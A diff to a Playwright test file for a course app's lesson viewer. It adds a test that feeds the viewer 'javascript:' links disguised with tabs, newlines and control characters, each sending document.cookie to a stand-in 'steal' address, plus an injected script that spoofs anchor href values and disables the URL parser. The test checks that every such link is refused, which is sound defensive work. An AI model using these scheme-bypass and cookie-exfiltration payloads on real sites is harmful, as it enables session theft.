@@ -205,13 +205,16 @@ test('enrolled course: progress on My Courses, download, study offline with no r
   });
 });
 
+/** Records every window the app asks for, and opens none (a window asked for with "noopener" answers null anyway). */
+const WINDOW_RECORDER = () => {
+  if (window !== window.top) return;
+  const asked: string[][] = ((window as unknown as { __opened: string[][] }).__opened = []);
+  window.open = (url?: string | URL, target?: string, features?: string) => (asked.push([String(url), String(target), String(features)]), null);
+};
+const windowsAsked = (page: Page): Promise<string[][]> => page.evaluate(() => (window as unknown as { __opened: string[][] }).__opened);
+
 test('a link in a lesson is refused in the view and handed to the system; a next lesson that is not open shows "Paid Course"; a quiz row shows the notice', async ({ page, request }) => {
-  // The system refuses to open anything here: the app must say so.
-  await page.addInitScript(() => {
-    if (window !== window.top) return;
-    const asked: string[] = ((window as unknown as { __opened: string[] }).__opened = []);
-    window.open = (url?: string | URL) => (asked.push(String(url)), null);
-  });
+  await page.addInitScript(WINDOW_RECORDER);
   const { course, lessons, title } = await setUp(page, request);
   const beforePaid = lessons.find((l) => l.next_lesson !== '' && !l.next_lesson_available)!;
   const linked = lessons.find((l) => l.type === 'text' && /<a href="https?:/.test(l.content))!;
@@ -222,10 +225,10 @@ test('a link in a lesson is refused in the view and handed to the system; a next
   const content = page.frameLocator('iframe[title="Lesson content"]');
   const link = content.locator(`a[href="${href}"]`);
   await link.click();
-  await expect(page.getByText("Couldn't open file, Please install pdf viewer", { exact: true })).toBeVisible();
-  await expect(page.getByText('Error !', { exact: true })).toBeVisible();
-  expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual([href]);
+  // A new window with no way back to the app's.
+  await expect.poll(() => windowsAsked(page)).toEqual([[new URL(href).href, '_blank', 'noopener,noreferrer']]);
   await expect(link).toBeVisible();
+  await expect(page.getByText("Couldn't open file, Please install pdf viewer", { exact: true })).toHaveCount(0);
   await button(page, 'Back').click();
 
   await row(page, decodeHTML(lessonEntry(course, beforePaid.id).label)).click();
@@ -297,4 +300,42 @@ test('a served MP4 plays in the player, pauses and resumes with its button, and 
   await button(page, 'Back').click();
   await expect(button(page, 'Play in Full Screen')).toBeVisible();
   expect(await element!.evaluate((v: HTMLVideoElement) => v.paused)).toBe(true);
+});
+
+test("a lesson's own script cannot make the app open a script address: every disguise is refused, a web link still opens", async ({ page, request, baseURL }) => {
+  await page.addInitScript(WINDOW_RECORDER);
+  const { course, lessons, title } = await setUp(page, request);
+  const target = lessons.find((l) => l.type === 'text')!;
+  // Each reads as "javascript:" to a URL parser, so a new window would run it on the app's own origin.
+  const disguised = ['java\tscript:', 'java\nscript:', '\u0001javascript:', '\u0000javascript:', 'javascript:'].map(
+    (scheme) => `${scheme}fetch('http://127.0.0.1:9/steal?'+document.cookie)`,
+  );
+  const safe = `${baseURL}/blog/`;
+  // The lesson's script hands the bridge raw text for each link's address, as a hostile lesson can.
+  const content = `<p>Links</p>${disguised.map((_, i) => `<p><a id="l${i}" href="https://example.invalid/${i}">link ${i}</a></p>`).join('')}
+<p><a id="safe" href="${safe}">safe</a></p>
+<script>
+  var RAW = ${JSON.stringify(disguised).replace(/</g, '\\u003c')};
+  var real = Object.getOwnPropertyDescriptor(HTMLAnchorElement.prototype, 'href');
+  Object.defineProperty(HTMLAnchorElement.prototype, 'href', {
+    get: function () { var m = /^l(\\d)$/.exec(this.id); return m ? RAW[+m[1]] : real.get.call(this); },
+  });
+  // And hides the scheme from the frame's own check.
+  window.URL = function () { throw new TypeError('no parser here'); };
+</script>`;
+  await page.route(
+    (url) => url.pathname === `${API}/course/lesson` && url.searchParams.get('item_id') === String(target.id),
+    async (route) => {
+      const res = await route.fetch();
+      await route.fulfill({ response: res, json: { ...((await res.json()) as object), content } });
+    },
+  );
+  await openOwnedCourse(page, title);
+  await row(page, decodeHTML(lessonEntry(course, target.id).label)).click();
+  const frame = page.frameLocator('iframe[title="Lesson content"]');
+  for (let i = 0; i < disguised.length; i++) await frame.locator(`#l${i}`).click();
+  await frame.locator('#safe').click();
+  // Messages from the frame are handled in order: once the safe link is asked for, every disguised one was refused.
+  await expect.poll(() => windowsAsked(page)).toEqual([[safe, '_blank', 'noopener,noreferrer']]);
+  await expect(heading(page, decodeHTML(target.title))).toBeVisible();
 });
